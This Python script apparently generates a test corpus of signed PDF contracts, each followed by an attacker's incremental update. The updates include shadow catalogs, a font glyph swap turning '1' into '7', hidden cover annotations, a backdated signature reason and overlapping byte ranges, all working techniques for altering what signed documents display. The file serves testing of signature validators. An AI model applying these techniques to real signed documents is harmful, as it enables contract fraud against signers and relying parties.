#!/usr/bin/python3
"""A two-page contract made by LibreOffice (its font embedded), given a form and annotations
with pikepdf, signed by "openssl cms" over byte ranges laid out here (plainly, and certified at
DocMDP P 1, 2 and 3), and the incremental updates an attacker appends to it: one file per kind
of update and level, named "<kind>-<level>.pdf" (level 0 the plain signature).

Usage: real_attack_corpus.py FOLDER CERT.pem KEY.pem
Writes the files into FOLDER and prints "widget N" (the signed field's widget), "cover N" and
"shadow N" (the unreferenced catalog of the signed revision)."""

import io
import re
import subprocess
import sys
import zlib

import logging

import pikepdf
from fontTools.ttLib import TTFont

FOLDER, CERT, KEY = sys.argv[1:4]
logging.getLogger("fontTools").setLevel(logging.ERROR)

LINES = [
    "Contract of sale, clause 7",
    "The buyer pays EUR 100 on 31 January.",
    "Penalty: EUR 100,000 per day of delay.",
]
PAGE2 = ["Page two: terms of delivery.", "Seen by the buyer. Paid in full."]

FODT = """<?xml version="1.0" encoding="UTF-8"?>
<office:document xmlns:office="urn:oasis:names:tc:opendocument:xmlns:office:1.0"
 xmlns:text="urn:oasis:names:tc:opendocument:xmlns:text:1.0"
 xmlns:style="urn:oasis:names:tc:opendocument:xmlns:style:1.0"
 xmlns:fo="urn:oasis:names:tc:opendocument:xmlns:xsl-fo-compatible:1.0"
 xmlns:svg="urn:oasis:names:tc:opendocument:xmlns:svg-compatible:1.0"
 office:version="1.2" office:mimetype="application/vnd.oasis.opendocument.text">
<office:font-face-decls><style:font-face style:name="DejaVu Sans"
 svg:font-family="'DejaVu Sans'"/></office:font-face-decls>
<office:automatic-styles>
<style:style style:name="P1" style:family="paragraph"><style:text-properties
 style:font-name="DejaVu Sans" fo:font-size="16pt"/></style:style>
<style:style style:name="P2" style:family="paragraph"><style:paragraph-properties
 fo:break-before="page"/><style:text-properties style:font-name="DejaVu Sans"
 fo:font-size="16pt"/></style:style>
</office:automatic-styles>
<office:body><office:text>
%s
</office:text></office:body></office:document>
""" % "\n".join(
    ['<text:p text:style-name="P1">%s</text:p>' % line for line in LINES]
    + ['<text:p text:style-name="P2">%s</text:p>' % PAGE2[0]]
    + ['<text:p text:style-name="P1">%s</text:p>' % line for line in PAGE2[1:]])

# Where the first signature's widget and the annotations lie on page 1.
APPROVAL_RECT = [56, 480, 256, 530]
COVER_RECT = [50, 728, 560, 748]


def run_office():
    with open(FOLDER + "/contract.fodt", "w") as f:
        f.write(FODT)
    subprocess.run(["soffice", "-env:UserInstallation=file://" + FOLDER + "/office",
                    "--headless", "--convert-to", "pdf", "--outdir", FOLDER,
                    FOLDER + "/contract.fodt"], check=True, stdout=subprocess.DEVNULL,
                   stderr=subprocess.DEVNULL, timeout=120)
    return FOLDER + "/contract.pdf"


def codes_of(font):
    """The font's codes by character, read from its /ToUnicode map."""
    cmap = font.ToUnicode.read_bytes().decode("latin-1")
    codes = {}
    for block in re.findall(r"beginbfchar(.*?)endbfchar", cmap, re.S):
        for code, uni in re.findall(r"<([0-9A-Fa-f]+)>\s*<([0-9A-Fa-f]+)>", block):
            codes[chr(int(uni, 16))] = int(code, 16)
    for block in re.findall(r"beginbfrange(.*?)endbfrange", cmap, re.S):
        for lo, hi, uni in re.findall(r"<([0-9A-Fa-f]+)>\s*<([0-9A-Fa-f]+)>\s*<([0-9A-Fa-f]+)>",
                                      block):
            for i in range(int(hi, 16) - int(lo, 16) + 1):
                codes[chr(int(uni, 16) + i)] = int(lo, 16) + i
    return codes


def hex_text(codes, text):
    return "<" + "".join("%02X" % codes[c] for c in text) + ">"


def form_xobject(pdf, content, width, height, resources=None):
    stream = pikepdf.Stream(pdf, content.encode("latin-1"))
    stream.Type = pikepdf.Name.XObject
    stream.Subtype = pikepdf.Name.Form
    stream.BBox = [0, 0, width, height]
    if resources is not None:
        stream.Resources = resources
    return stream


def make_base(source):
    pdf = pikepdf.open(source)
    page1 = pdf.pages[0].obj
    font = page1.Resources.Font.F1
    codes = codes_of(font)
    fonts = pikepdf.Dictionary(F1=font)
    ocg = pdf.make_indirect(pikepdf.Dictionary(Type=pikepdf.Name.OCG, Name="Draft"))
    pdf.Root.OCProperties = pikepdf.Dictionary(
        OCGs=[ocg], D=pikepdf.Dictionary(OFF=[ocg], Order=[ocg]))

    def annot(**entries):
        entries.setdefault("F", 4)
        entries["Type"] = pikepdf.Name.Annot
        entries["P"] = page1
        return pdf.make_indirect(pikepdf.Dictionary(**entries))

    w, h = COVER_RECT[2] - COVER_RECT[0], COVER_RECT[3] - COVER_RECT[1]
    cover = annot(Subtype=pikepdf.Name.Square, Rect=COVER_RECT, C=[1, 1, 1], IC=[1, 1, 1],
                  AP=pikepdf.Dictionary(N=form_xobject(pdf, "1 g 0 0 %d %d re f" % (w, h), w, h)))
    note_text = "Seen by the buyer"
    note = annot(Subtype=pikepdf.Name.FreeText, Rect=[300, 620, 560, 640], Contents=note_text,
                 DA="/F1 12 Tf 0 g",
                 AP=pikepdf.Dictionary(N=form_xobject(
                     pdf, "BT /F1 12 Tf 2 6 Td %s Tj ET" % hex_text(codes, note_text), 260, 20,
                     pikepdf.Dictionary(Font=fonts))))
    layered = annot(Subtype=pikepdf.Name.FreeText, Rect=[300, 590, 560, 610],
                    Contents="Paid in full", DA="/F1 12 Tf 0 g", OC=ocg,
                    AP=pikepdf.Dictionary(N=form_xobject(
                        pdf, "BT /F1 12 Tf 2 6 Td %s Tj ET" % hex_text(codes, "Paid in full"),
                        260, 20, pikepdf.Dictionary(Font=fonts))))
    name = annot(Subtype=pikepdf.Name.Widget, FT=pikepdf.Name.Tx, T="Name",
                 Rect=[56, 560, 300, 585], DA="/F1 12 Tf 0 g",
                 AP=pikepdf.Dictionary(N=form_xobject(pdf, "/Tx BMC EMC", 244, 25)))
    rw, rh = APPROVAL_RECT[2] - APPROVAL_RECT[0], APPROVAL_RECT[3] - APPROVAL_RECT[1]
    approval = annot(Subtype=pikepdf.Name.Widget, FT=pikepdf.Name.Sig, T="Approval",
                     Rect=APPROVAL_RECT,
                     AP=pikepdf.Dictionary(N=form_xobject(
                         pdf, "0 0 1 RG 1 1 %d %d re S" % (rw - 2, rh - 2), rw, rh)))
    # A page template an instance of which the form may add.
    annex = pikepdf.Stream(pdf, ("BT /F1 16 Tf 56.8 770 Td %s Tj ET" % hex_text(
        codes, "Terms of delivery")).encode())
    pdf.Root.Names = pikepdf.Dictionary(Templates=pikepdf.Dictionary(Names=[
        "annex", pdf.make_indirect(pikepdf.Dictionary(
            Type=pikepdf.Name.Template, MediaBox=page1.MediaBox, Contents=annex,
            Resources=pikepdf.Dictionary(Font=fonts)))]))
    page1.Annots = pdf.make_indirect(pikepdf.Array([cover, note, layered, name, approval]))
    pdf.Root.AcroForm = pdf.make_indirect(pikepdf.Dictionary(
        Fields=[approval, name], DA="/F1 0 Tf 0 g",
        DR=pikepdf.Dictionary(Font=pikepdf.Dictionary(F1=font))))
    out = io.BytesIO()
    pdf.save(out, static_id=True, object_stream_mode=pikepdf.ObjectStreamMode.disable,
             compress_streams=False)
    return out.getvalue()


class Update:
    """An incremental update written by hand: objects, then a cross-reference table (or
    stream) and a trailer whose /Prev names the section before."""

    def __init__(self, data):
        self.data = data
        self.prev = int(re.findall(rb"startxref\s+(\d+)", data)[-1])
        self.size = max(int(n) for n in re.findall(rb"/Size (\d+)", data))
        self.root = int(re.findall(rb"/Root (\d+) 0 R", data)[-1])
        ids = re.findall(rb"/ID\s*(\[[^\]]*\])", data)
        self.id = ids[-1] if ids else b""
        self.body = b""
        self.entries = []  # (number, type, field 2, field 3)

    def new_number(self):
        self.size += 1
        return self.size - 1

    def add(self, number, text):
        if isinstance(text, str):
            text = text.encode("latin-1")
        self.entries.append((number, 1, len(self.data) + len(self.body), 0))
        self.body += b"%d 0 obj\n" % number + text + b"\nendobj\n"

    def add_stream(self, number, data, extra="", orphan=False):
        """With `orphan` the object's bytes are written but no cross-reference names them."""
        if orphan:
            self.body += b"%d 0 obj\n<< /Length %d >>\nstream\n" % (number, len(data)) + data \
                + b"\nendstream\nendobj\n"
            return
        self.add(number, b"<< /Length %d %s >>\nstream\n" % (len(data), extra.encode())
                 + data + b"\nendstream")

    def add_object_stream(self, objects):
        """The objects (number, text) in a new object stream."""
        number = self.new_number()
        head, tail = b"", b""
        for index, (n, text) in enumerate(objects):
            head += b"%d %d " % (n, len(tail))
            tail += text.encode("latin-1") + b"\n"
            self.entries.append((n, 2, number, index))
        self.add_stream(number, head + tail,
                        "/Type /ObjStm /N %d /First %d" % (len(objects), len(head)))

    def trailer(self):
        return b"/Size %d /Root %d 0 R /Prev %d%s" % (
            self.size, self.root, self.prev, b" /ID " + self.id if self.id else b"")

    def bytes(self, xref_stream=False):
        out = self.data + self.body
        if xref_stream:
            number = self.new_number()
            rows = [(0, 0, 65535, 0)] + sorted(self.entries) + [(number, 1, len(out), 0)]
            index, table = [], b""
            for n, kind, a, b in rows:
                index += [n, 1]
                table += bytes([kind]) + a.to_bytes(4, "big") + b.to_bytes(2, "big")
            return out + b"%d 0 obj\n<< /Type /XRef /W [1 4 2] /Index [%s] %s /Length %d >>\n" \
                b"stream\n" % (number, " ".join(map(str, index)).encode(), self.trailer(),
                               len(table)) + table + b"\nendstream\nendobj\nstartxref\n%d\n" \
                b"%%%%EOF\n" % len(out)
        xref = len(out)
        out += b"xref\n0 1\n0000000000 65535 f \n"
        for n, kind, offset, _ in sorted(self.entries):
            out += b"%d 1\n%010d 00000 n \n" % (n, offset)
        return out + b"trailer\n<< " + self.trailer() + b" >>\nstartxref\n%d\n%%%%EOF\n" % xref


def edited(pdf, number, entries, drop=()):
    """The text of dictionary `number` with `entries` (key, text) set and `drop` removed."""
    obj = pdf.get_object((number, 0))
    for key in list(entries) + list(drop):
        if "/" + key in obj:
            del obj["/" + key]
    text = obj.unparse(resolved=True).decode("latin-1").rstrip()
    assert text.endswith(">>")
    return text[:-2] + " ".join("/%s %s" % kv for kv in entries.items()) + " >>"


def array_plus(array, number):
    """The text of an array with a reference to `number` appended."""
    return array.unparse(resolved=True).decode("latin-1").rstrip()[:-1] + " %d 0 R ]" % number


def content_of(pdf, page):
    return b"".join(c.read_bytes() for c in (
        page.Contents if isinstance(page.Contents, pikepdf.Array) else [page.Contents]))


def cms(data):
    with open(FOLDER + "/data.bin", "wb") as f:
        f.write(data)
    subprocess.run(["openssl", "cms", "-sign", "-binary", "-md", "sha256", "-outform", "DER",
                    "-signer", CERT, "-inkey", KEY, "-in", FOLDER + "/data.bin", "-out",
                    FOLDER + "/sig.der"], check=True)
    with open(FOLDER + "/sig.der", "rb") as f:
        return f.read()


PLACEHOLDER = 8192
RANGE_TEXT = b"[XXXXXXXXXX XXXXXXXXXX XXXXXXXXXX XXXXXXXXXX]"


def signed(update, twice=False):
    """The update's bytes with its signature value laid out and signed over the ranges."""
    data = update.bytes()
    lt = data.rindex(b"/Contents <") + 10
    gt = lt + PLACEHOLDER * 2 + 2
    # A byte range covering bytes twice: its second range begins inside the first.
    second = lt - 200 if twice else gt
    numbers = [0, lt, second, len(data) - second]
    text = b"[" + b" ".join(b"%-10d" % n for n in numbers) + b"]"
    at = data.rindex(RANGE_TEXT)
    data = data[:at] + text + data[at + len(text):]
    der = cms(data[:lt] + data[second:second + numbers[3]]).hex().encode()
    return data[:lt + 1] + der + data[lt + 1 + len(der):]


def sign_update(data, widget, level, twice=False, catalog=None):
    """An update signing the field of `widget`: its value, the form's /SigFlags and, for a
    certification, the catalog's /Perms; the catalog also gets the `catalog` entries."""
    pdf = pikepdf.open(io.BytesIO(data))
    u = Update(data)
    value = u.new_number()
    reference = ""
    if level:
        reference = ("/Reference [<< /Type /SigRef /TransformMethod /DocMDP /TransformParams "
                     "<< /P %d /Type /TransformParams /V /1.2 >> >>] " % level)
    u.add(widget, edited(pdf, widget, {"V": "%d 0 R" % value}))
    form = pdf.Root.AcroForm.objgen[0]
    u.add(form, edited(pdf, form, {"SigFlags": "3"}))
    entries = dict(catalog or {})
    if level:
        entries["Perms"] = "<< /DocMDP %d 0 R >>" % value
    if entries:
        u.add(u.root, edited(pdf, u.root, entries))
    u.add(value, "<< /Type /Sig /Filter /Adobe.PPKLite /SubFilter /adbe.pkcs7.detached %s"
          "/M (D:20260301120000Z) /ByteRange %s /Contents <%s> >>"
          % (reference, RANGE_TEXT.decode(), "0" * (PLACEHOLDER * 2)))
    return signed(u, twice)


def main():
    base = make_base(run_office())
    pdf = pikepdf.open(io.BytesIO(base))
    page1, page2 = pdf.pages[0].obj, pdf.pages[1].obj
    n = {
        "catalog": pdf.Root.objgen[0], "pages": pdf.Root.Pages.objgen[0],
        "page1": page1.objgen[0], "page2": page2.objgen[0], "content1": page1.Contents.objgen[0],
        "annots": page1.Annots.objgen[0], "form": pdf.Root.AcroForm.objgen[0],
        "font": page1.Resources.Font.F1.objgen[0],
        "descriptor": page1.Resources.Font.F1.FontDescriptor.objgen[0],
    }
    cover, note, layered, name, approval = [a.objgen[0] for a in page1.Annots]
    codes = codes_of(page1.Resources.Font.F1)

    # Prepared before signing and referenced by nothing: a second catalog and page tree whose
    # page 1 says "EUR 100,000".
    prep = Update(base)
    shadow = {k: prep.new_number() for k in ("content", "page1", "pages", "catalog")}
    swapped = LINES[1].replace("EUR 100", "EUR 100,000")
    overlay = content_of(pdf, page1) + (
        "\nq 1 g 50 746 510 22 re f Q BT 0 g /F1 16 Tf 56.8 751.689 Td %s Tj ET\n"
        % hex_text(codes, swapped)).encode()
    prep.add_stream(shadow["content"], overlay)
    # And a definition of page 1's content that no cross-reference section names.
    prep.add_stream(n["content1"], overlay, orphan=True)
    prep.add(shadow["page1"], edited(pdf, n["page1"], {
        "Contents": "%d 0 R" % shadow["content"], "Parent": "%d 0 R" % shadow["pages"]}))
    prep.add(shadow["pages"], "<< /Type /Pages /Kids [%d 0 R %d 0 R] /Count 2 >>"
             % (shadow["page1"], n["page2"]))
    prep.add(shadow["catalog"], edited(pdf, n["catalog"], {"Pages": "%d 0 R" % shadow["pages"]}))
    prepared = prep.bytes()

    def appended(signed_bytes, objects):
        """An update defining the objects (number, text) that `objects` gives for it."""
        u = Update(signed_bytes)
        for number, text in objects(u):
            u.add(number, text)
        return u.bytes()

    def font_file_swapped(s, in_place=False):
        """The page font with a new descriptor and font file in which "1" draws as "7"; with
        `in_place` the font file's own object is written again instead."""
        cur = pikepdf.open(io.BytesIO(s))
        descriptor = cur.get_object((n["descriptor"], 0))
        font = TTFont(io.BytesIO(descriptor.FontFile2.read_bytes()))
        cmap = font["cmap"].tables[0].cmap
        one, seven = cmap[codes["1"]], cmap[codes["7"]]
        font["glyf"][one] = font["glyf"][seven]
        font["hmtx"][one] = font["hmtx"][seven]
        out = io.BytesIO()
        font.save(out)
        data = out.getvalue()
        u = Update(s)
        if in_place:
            u.add_stream(descriptor.FontFile2.objgen[0], zlib.compress(data),
                         "/Filter /FlateDecode /Length1 %d" % len(data))
            return u.bytes()
        file_number, descriptor_number = u.new_number(), u.new_number()
        u.add_stream(file_number, zlib.compress(data),
                     "/Filter /FlateDecode /Length1 %d" % len(data))
        u.add(descriptor_number, edited(cur, n["descriptor"], {"FontFile2": "%d 0 R" % file_number}))
        u.add(n["font"], edited(cur, n["font"], {"FontDescriptor": "%d 0 R" % descriptor_number}))
        return u.bytes()

    def annotation_edit(number, entries, drop=()):
        def craft(s):
            cur = pikepdf.open(io.BytesIO(s))
            return appended(s, lambda u: [(number, edited(cur, number, entries, drop))])
        return craft

    def cover_appearance_emptied(s):
        # The cover's appearance stream written again, drawing nothing.
        cur = pikepdf.open(io.BytesIO(s))
        appearance = cur.get_object((cover, 0)).AP.N.objgen[0]
        u = Update(s)
        u.add_stream(appearance, b"", "/Type /XObject /Subtype /Form /BBox [0 0 510 20]")
        return u.bytes()

    def free_text_replaced(s):
        cur = pikepdf.open(io.BytesIO(s))
        u = Update(s)
        appearance = u.new_number()
        text = "Paid in full"
        u.add_stream(appearance, (
            "1 g 0 0 510 22 re f BT 0 g /F1 16 Tf 6.8 5.7 Td %s Tj ET" % hex_text(codes, text)
        ).encode(), "/Type /XObject /Subtype /Form /BBox [0 0 510 22] /Resources << /Font << "
            "/F1 %d 0 R >> >>" % n["font"])
        u.add(note, edited(cur, note, {"Contents": "(%s)" % text, "Rect": "[50 746 560 768]",
                                       "AP": "<< /N %d 0 R >>" % appearance}))
        return u.bytes()

    def field_filled(s):
        cur = pikepdf.open(io.BytesIO(s))
        u = Update(s)
        appearance = u.new_number()
        u.add_stream(appearance, ("/Tx BMC BT /F1 12 Tf 2 7 Td %s Tj ET EMC"
                                  % hex_text(codes, "Seen by the buyer")).encode(),
                     "/Type /XObject /Subtype /Form /BBox [0 0 244 25] /Resources << /Font << "
                     "/F1 %d 0 R >> >>" % n["font"])
        u.add(name, edited(cur, name, {"V": "(Seen by the buyer)",
                                       "AP": "<< /N %d 0 R >>" % appearance}))
        return u.bytes()

    def field_appearance_changed(s):
        """The text field's appearance painting a value its /V does not hold."""
        cur = pikepdf.open(io.BytesIO(s))
        u = Update(s)
        appearance = u.new_number()
        u.add_stream(appearance, ("/Tx BMC BT /F1 12 Tf 2 7 Td %s Tj ET EMC"
                                  % hex_text(codes, "Paid in full")).encode(),
                     "/Type /XObject /Subtype /Form /BBox [0 0 244 25] /Resources << /Font << "
                     "/F1 %d 0 R >> >>" % n["font"])
        u.add(name, edited(cur, name, {"AP": "<< /N %d 0 R >>" % appearance}))
        return u.bytes()

    def note_added(s):
        cur = pikepdf.open(io.BytesIO(s))
        u = Update(s)
        added = u.new_number()
        u.add(added, "<< /Type /Annot /Subtype /Text /Rect [400 700 420 720] /F 4 /P %d 0 R "
              "/Contents (Please check the amount) >>" % n["page1"])
        u.add(n["annots"], array_plus(cur.get_object((n["annots"], 0)), added))
        return u.bytes()

    def new_signature_field(s, content=b"0 0 1 RG 1 1 198 38 re S", rect="300 480 500 520",
                            value="", flags=4, kind="/FT /Sig /T (Witness)"):
        """An update adding the signature field "Witness" to page 1, unsigned (or the field
        `kind` names), and its number."""
        cur = pikepdf.open(io.BytesIO(s))
        u = Update(s)
        widget, appearance = u.new_number(), u.new_number()
        u.add_stream(appearance, content, "/Type /XObject /Subtype /Form /BBox [0 0 200 40] "
                     "/Resources << /Font << /F1 %d 0 R >> >>" % n["font"])
        u.add(widget, "<< /Type /Annot /Subtype /Widget %s /F %d /P %d 0 R "
              "/Rect [%s] /AP << /N %d 0 R >>%s >>"
              % (kind, flags, n["page1"], rect, appearance, value))
        u.add(n["annots"], array_plus(cur.get_object((n["annots"], 0)), widget))
        u.add(n["form"], edited(cur, n["form"], {
            "Fields": array_plus(cur.get_object((n["form"], 0)).Fields, widget)}))
        return u.bytes(), widget

    def countersigned(s, catalog=None):
        added, widget = new_signature_field(s)
        return sign_update(added, widget, 0, catalog=catalog)

    def dss_added(s):
        """A countersignature, then an update adding long-term validation data: the catalog's
        /DSS with the signer's certificate in a stream."""
        t = countersigned(s)
        cur = pikepdf.open(io.BytesIO(t))
        u = Update(t)
        cert = u.new_number()
        with open(CERT, "rb") as f:
            pem = f.read()
        u.add_stream(cert, pem)
        u.add(u.root, edited(cur, u.root, {"DSS": "<< /Certs [%d 0 R] >>" % cert}))
        return u.bytes()

    def dss_rewritten(s, part):
        """An update adding an indirect /DSS (a certificate stream and a /VRI dictionary), a
        countersignature over it, then an update writing `part` of it again: "dss" the
        dictionary with one more certificate, "vri" the /VRI dictionary with one more entry,
        "stream" the certificate stream."""
        cur = pikepdf.open(io.BytesIO(s))
        u = Update(s)
        cert, vri, dss = u.new_number(), u.new_number(), u.new_number()
        with open(CERT, "rb") as f:
            pem = f.read()
        u.add_stream(cert, pem)
        u.add(vri, "<< /%s << /Cert [%d 0 R] >> >>" % ("A" * 40, cert))
        u.add(dss, "<< /Certs [%d 0 R] /VRI %d 0 R >>" % (cert, vri))
        u.add(u.root, edited(cur, u.root, {"DSS": "%d 0 R" % dss}))
        t = countersigned(u.bytes())
        u = Update(t)
        if part == "dss":
            more = u.new_number()
            u.add_stream(more, pem)
            u.add(dss, "<< /Certs [%d 0 R %d 0 R] /VRI %d 0 R >>" % (cert, more, vri))
        elif part == "vri":
            u.add(vri, "<< /%s << /Cert [%d 0 R] >> /%s << /Cert [%d 0 R] >> >>"
                  % ("A" * 40, cert, "B" * 40, cert))
        else:
            u.add_stream(cert, pem + b"\n")
        return u.bytes()

    def field_reusing_range(s):
        """An unsigned update adding a field whose value repeats the approval's byte range and
        signature value."""
        cur = pikepdf.open(io.BytesIO(s))
        old = cur.get_object((approval, 0)).V
        text = old.unparse(resolved=True).decode("latin-1")
        added, widget = new_signature_field(s, content=b"", rect="0 0 0 0")
        u = Update(added)
        value = u.new_number()
        u.add(value, text)
        cur = pikepdf.open(io.BytesIO(added))
        u.add(widget, edited(cur, widget, {"V": "%d 0 R" % value}))
        return u.bytes()

    def reason_backdated(s):
        """An unsigned update writing the approval's value again with another /Reason and an
        earlier /M."""
        cur = pikepdf.open(io.BytesIO(s))
        value = cur.get_object((approval, 0)).V.objgen[0]
        u = Update(s)
        u.add(value, edited(cur, value, {"Reason": "(I agree to pay 1,000,000 EUR)",
                                         "M": "(D:20200101120000Z)"}))
        return u.bytes()

    def page_added(s):
        u = Update(s)
        page, content = u.new_number(), u.new_number()
        u.add_stream(content, ("BT /F1 16 Tf 56.8 770 Td %s Tj ET"
                               % hex_text(codes, "Paid in full")).encode())
        u.add(page, "<< /Type /Page /Parent %d 0 R /MediaBox [0 0 595.3 841.9] /Contents %d 0 R "
              "/Resources << /Font << /F1 %d 0 R >> >> >>" % (n["pages"], content, n["font"]))
        u.add(n["pages"], "<< /Type /Pages /Kids [%d 0 R %d 0 R %d 0 R] /Count 3 >>"
              % (n["page1"], n["page2"], page))
        return u.bytes()

    def template_instantiated(s):
        cur = pikepdf.open(io.BytesIO(s))
        template = cur.Root.Names.Templates.Names[1].objgen[0]
        u = Update(s)
        page = u.new_number()
        u.add(page, edited(cur, template, {"Type": "/Page", "Parent": "%d 0 R" % n["pages"]}))
        u.add(n["pages"], "<< /Type /Pages /Kids [%d 0 R %d 0 R %d 0 R] /Count 3 >>"
              % (n["page1"], n["page2"], page))
        return u.bytes()

    def new_root(s):
        cur = pikepdf.open(io.BytesIO(s))
        u = Update(s)
        k = {key: u.new_number() for key in ("content", "page1", "pages", "catalog")}
        u.add_stream(k["content"], content_of(cur, cur.pages[0].obj) + (
            "\nq 1 g 50 746 510 22 re f Q BT 0 g /F1 16 Tf 56.8 751.689 Td %s Tj ET\n"
            % hex_text(codes, swapped)).encode())
        u.add(k["page1"], edited(cur, n["page1"], {
            "Contents": "%d 0 R" % k["content"], "Parent": "%d 0 R" % k["pages"]}))
        u.add(k["pages"], "<< /Type /Pages /Kids [%d 0 R %d 0 R] /Count 2 >>"
              % (k["page1"], n["page2"]))
        u.add(k["catalog"], edited(cur, n["catalog"], {"Pages": "%d 0 R" % k["pages"]}))
        u.root = k["catalog"]
        return u.bytes()

    def trailer_only(s, xref_stream=False, unrelated=False):
        u = Update(s)
        if unrelated:
            u.add(u.new_number(), "<< /Producer (an unrelated object) >>")
        u.root = shadow["catalog"]
        return u.bytes(xref_stream)

    def catalog_copied(s):
        # The catalog written again under a new number, every entry as it was.
        cur = pikepdf.open(io.BytesIO(s))
        u = Update(s)
        copy = u.new_number()
        u.add(copy, edited(cur, u.root, {}))
        u.root = copy
        return u.bytes()

    def kid_swap(s):
        return appended(s, lambda u: [(n["pages"], "<< /Type /Pages /Kids [%d 0 R %d 0 R] "
                                       "/Count 2 >>" % (n["page2"], n["page1"]))])

    def catalog_pages(s):
        cur = pikepdf.open(io.BytesIO(s))
        return appended(s, lambda u: [(u.root, edited(
            cur, u.root, {"Pages": "%d 0 R" % shadow["pages"]}))])

    def xref_into_signed(s):
        # Page 1's content named at the offset of its orphan definition in the signed bytes.
        u = Update(s)
        offset = s.rindex(b"\n%d 0 obj" % n["content1"], 0, s.index(b"/Type /Sig")) + 1
        u.entries = [(n["content1"], 1, offset, 0)]
        return u.bytes()

    def object_stream_root(s):
        cur = pikepdf.open(io.BytesIO(s))
        u = Update(s)
        catalog, pages = u.new_number(), u.new_number()
        u.add_object_stream([
            (catalog, edited(cur, u.root, {"Pages": "%d 0 R" % pages})),
            (pages, "<< /Type /Pages /Kids [%d 0 R %d 0 R] /Count 2 >>"
             % (shadow["page1"], n["page2"])),
        ])
        u.root = catalog
        return u.bytes(xref_stream=True)

    kinds = {
        "intact": lambda s: s,
        "trailer-only": trailer_only,
        "empty-update": lambda s: Update(s).bytes(),
        "catalog-copied": catalog_copied,
        "new-root": new_root,
        "unrelated-object-root": lambda s: trailer_only(s, unrelated=True),
        "xref-stream-root": lambda s: trailer_only(s, xref_stream=True),
        "cover-hidden": annotation_edit(cover, {"F": "2"}),
        "layer-removed": annotation_edit(layered, {}, ["OC"]),
        "free-text-replaced": free_text_replaced,
        "font-replaced": font_file_swapped,
        "font-file-rewritten": lambda s: font_file_swapped(s, in_place=True),
        "cover-appearance-emptied": cover_appearance_emptied,
        "countersigned": countersigned,
        "countersigned-extensions": lambda s: countersigned(s, {
            "Extensions": "<< /ESIC << /BaseVersion /1.7 /ExtensionLevel 2 >> >>"}),
        "dss-added": dss_added,
        "unsigned-field-painting": lambda s: new_signature_field(s, content=(
            "BT 1 0 0 rg /F1 12 Tf 4 14 Td %s Tj ET" % hex_text(codes, "Pay EUR 1,000,000")
        ).encode())[0],
        "unsigned-field-blank": lambda s: new_signature_field(s, content=b" \n")[0],
        # Painting, but with NoView (32): it draws nothing.
        "unsigned-field-noview": lambda s: new_signature_field(s, content=(
            "BT 1 0 0 rg /F1 12 Tf 4 14 Td %s Tj ET" % hex_text(codes, "Pay EUR 1,000,000")
        ).encode(), flags=32)[0],
        "text-field-added": lambda s: new_signature_field(s, content=(
            "/Tx BMC BT 1 0 0 rg /F1 12 Tf 4 14 Td %s Tj ET EMC" % hex_text(codes, "Total: EUR 100,000")
        ).encode(), kind="/FT /Tx /T (Total) /V (Total: EUR 900) /DA (/F1 12 Tf 1 0 0 rg)")[0],
        "dss-rewritten": lambda s: dss_rewritten(s, "dss"),
        "vri-rewritten": lambda s: dss_rewritten(s, "vri"),
        "dss-stream-rewritten": lambda s: dss_rewritten(s, "stream"),
        "unsigned-field-no-area": lambda s: new_signature_field(s, rect="300 480 300 520")[0],
        "field-reusing-range": field_reusing_range,
        "reason-backdated": reason_backdated,
        "field-filled": field_filled,
        "field-appearance-changed": field_appearance_changed,
        "note-added": note_added,
        "kid-swap": kid_swap,
        "catalog-pages": catalog_pages,
        "xref-into-signed": xref_into_signed,
        "object-stream-root": object_stream_root,
        "page-added": page_added,
        "template-instantiated": template_instantiated,
    }
    for level in range(4):
        signed_bytes = sign_update(prepared, approval, level)
        for kind, craft in kinds.items():
            with open("%s/%s-%d.pdf" % (FOLDER, kind, level), "wb") as f:
                f.write(craft(signed_bytes))
        with open("%s/range-twice-%d.pdf" % (FOLDER, level), "wb") as f:
            f.write(sign_update(prepared, approval, level, twice=True))
    print("widget %d" % approval)
    print("cover %d" % cover)
    print("shadow %d" % shadow["catalog"])


main()
